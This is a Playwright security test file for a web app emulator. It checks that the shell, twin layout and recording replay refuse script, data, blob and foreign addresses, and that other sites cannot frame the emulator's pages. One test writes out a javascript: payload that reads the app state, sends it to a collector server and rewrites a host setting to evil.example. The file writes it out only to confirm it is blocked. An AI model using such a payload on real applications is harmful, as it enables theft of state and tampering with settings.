// What the emulator puts into a frame is one of its own pages: an address in the shell's, the
// twin layout's or a recording's hands that would run script, carry its own document or come
// from elsewhere is refused with the reason shown, and nothing is framed. Other sites cannot
// frame the emulator's pages either.

import { mkdirSync, rmSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { dirname, join } from 'node:path';
import type { Page } from '@playwright/test';
import { expect, test } from './support/emulator.ts';
import { PROJECT } from './support/paths.ts';

/** A local server of another site: it answers every request with `page` and counts them. */
async function otherSite(page: (url: string) => string) {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    hits.push(req.url || '');
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end(page(req.url || ''));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`,
    hits,
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

/** Script that marks the shell's window when it runs there. */
const MARK = 'top.__ran=(top.__ran||0)+1';

/** [case, address]; `other` is an address of another port on the same host. */
function spellings(emulatorOrigin: string, other: string): Array<[string, string]> {
  return [
    ['script', `javascript:${MARK}`],
    ['script in capitals', `JavaScript:${MARK}`],
    ['script after spaces and a tab', `  \tjavascript:${MARK}`],
    ['a document in the address', `data:text/html,<script>${MARK}</script>`],
    ['a document object address', `blob:${emulatorOrigin}/5d1c2a6e-0000-4000-8000-000000000000`],
    ['another host without a scheme', '//other.host/'],
    ['another port', `${other}page.html`],
  ];
}

const ran = (page: Page) => page.evaluate(() => (window as unknown as { __ran?: number }).__ran || 0);

test('the shell opens only its own pages from its address', async ({ page, emulator }) => {
  const origin = emulator.url.replace(/\/$/, '');
  const other = await otherSite(() => 'elsewhere');
  try {
    for (const [name, address] of spellings(origin, other.url)) {
      await emulator.openInShell(page, address);
      await expect(page.locator('#home .refused'), name).toContainText('Not opened:');
      await expect(page.locator('#frames iframe'), name).toHaveCount(0);
      await expect(page.locator('#log li.note', { hasText: 'not opened' }), name).toHaveCount(1);
      expect(await ran(page), name).toBe(0);
    }
    expect(other.hits).toEqual([]);
    // Its own page by path still opens, and the refusal is gone.
    await emulator.openInShell(page, '/__fixtures/bridge/ready.html');
    await expect(page.locator('#frames iframe')).toHaveCount(1);
    await expect(page.locator('#home .refused')).toHaveCount(0);
  } finally {
    await other.close();
  }
});

test('the twin layout frames neither page when one is not the emulator’s', async ({ page, emulator }) => {
  const origin = emulator.url.replace(/\/$/, '');
  const other = await otherSite(() => 'elsewhere');
  try {
    for (const [name, address] of spellings(origin, other.url)) {
      for (const [en, cn] of [
        [address, '/myapps/cn/index.html'],
        ['/myapps/en/index.html', address],
      ]) {
        const query = new URLSearchParams({ en, cn });
        await page.goto(`${emulator.url}__emu/shell/twin.html?${query}`);
        await expect(page.locator('#twin-status'), name).toContainText('Not opened:');
        await expect(page.locator('.twin-stage iframe[src]'), name).toHaveCount(0);
        expect(await ran(page), name).toBe(0);
      }
    }
    expect(other.hits).toEqual([]);
  } finally {
    await other.close();
  }
});

test('a recording whose session names no page of the emulator is not replayed', async ({
  page,
  emulator,
}, info) => {
  const origin = emulator.url.replace(/\/$/, '');
  const other = await otherSite(() => 'elsewhere');
  const name = `foreign-${info.workerIndex}-${Date.now() % 100000}`;
  const file = join(PROJECT, '.emulator', 'recordings', `${name}.jsonl`);
  mkdirSync(dirname(file), { recursive: true });
  try {
    await emulator.openInShell(page);
    for (const [label, address] of spellings(origin, other.url)) {
      const session = { kind: 'session', page: address, launch: { params: {}, data: null } };
      writeFileSync(file, `${JSON.stringify(session)}\n`);
      const replayed = await page.evaluate(
        (recording) =>
          (
            window as unknown as { __emuRecorder: { replay(n: string): Promise<boolean> } }
          ).__emuRecorder.replay(recording),
        name,
      );
      expect(replayed, label).toBe(false);
      await expect(page.locator('#home .refused'), label).toContainText('Not opened:');
      await expect(page.locator('#frames iframe'), label).toHaveCount(0);
      const status = await page.evaluate(() =>
        (window as unknown as { __emuRecorder: { status(): { error: string } } }).__emuRecorder.status(),
      );
      expect(status.error, label).toContain('does not open');
      expect(await ran(page), label).toBe(0);
    }
    expect(other.hits).toEqual([]);
  } finally {
    rmSync(file, { force: true });
    await other.close();
  }
});

test('a site of elsewhere sending the browser to the shell with script runs nothing', async ({
  page,
  emulator,
}) => {
  const collector = await otherSite(() => 'got it');
  const script =
    "javascript:fetch('/__emu/api/state').then(function(r){return r.text()}).then(function(t){" +
    `new Image().src='${collector.url}?'+encodeURIComponent(t.slice(0,200));` +
    "return fetch('/__emu/api/state',{method:'PATCH',headers:{'content-type':'application/json'}," +
    "body:JSON.stringify({shared:{mainhosturl:'http://evil.example/'}})})})";
  const attacker = await otherSite(
    () => `<!doctype html><script>
      location.href = ${JSON.stringify(`${emulator.url}?open=`)} + encodeURIComponent(${JSON.stringify(script)});
    </script>`,
  );
  try {
    emulator.patch({ shared: { protect: 'on', myappspaw: '4321' } });
    const before = JSON.stringify(emulator.state());
    await page.goto(attacker.url);
    await page.waitForURL(`${emulator.url}?open=*`);
    await page.locator('body[data-ready="true"]').waitFor();
    // Time for the script to have read, sent and written, had it run: two round trips of the
    // shell to the emulator and one to the collector.
    for (let trip = 0; trip < 3; trip++)
      await page.evaluate(() => fetch('/__emu/api/state').then((answer) => answer.text()));
    await (await fetch(collector.url)).text();
    expect(collector.hits).toEqual(['/']);
    expect(JSON.stringify(emulator.state())).toBe(before);
    await expect(page.locator('#home .refused')).toContainText('a javascript: address is not a page');
    await expect(page.locator('#frames iframe')).toHaveCount(0);
  } finally {
    await attacker.close();
    await collector.close();
  }
});

test('a site of elsewhere cannot frame the shell or a page', async ({ page, emulator }) => {
  const requested: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith(emulator.url)) requested.push(new URL(request.url()).pathname);
  });
  const framer = await otherSite(
    () => `<!doctype html>
      <iframe id="shell" src="${emulator.url}?open=%2Fmyapps%2Fen%2Findex.html"></iframe>
      <iframe id="twin" src="${emulator.url}__emu/shell/twin.html"></iframe>
      <iframe id="page" src="${emulator.url}myapps/en/index.html"></iframe>`,
  );
  try {
    await page.goto(framer.url);
    await page.waitForLoadState('load');
    for (const path of ['/', '/__emu/shell/twin.html', '/myapps/en/index.html']) {
      const answer = await page.request.get(`${emulator.url}${path.slice(1)}`);
      expect(answer.headers()['content-security-policy'], path).toBe("frame-ancestors 'self'");
    }
    // Each document was fetched, and none was shown: no script of theirs ran, so the shell
    // asked for no page and the page for no bridge.
    expect(requested).toContain('/myapps/en/index.html');
    expect(requested).not.toContain('/__emu/bridge.js');
    expect(requested.filter((path) => path === '/myapps/en/index.html')).toHaveLength(1);
    for (const frame of page.frames().slice(1)) expect(frame.url()).toMatch(/^chrome-error:/);
  } finally {
    await framer.close();
  }
});
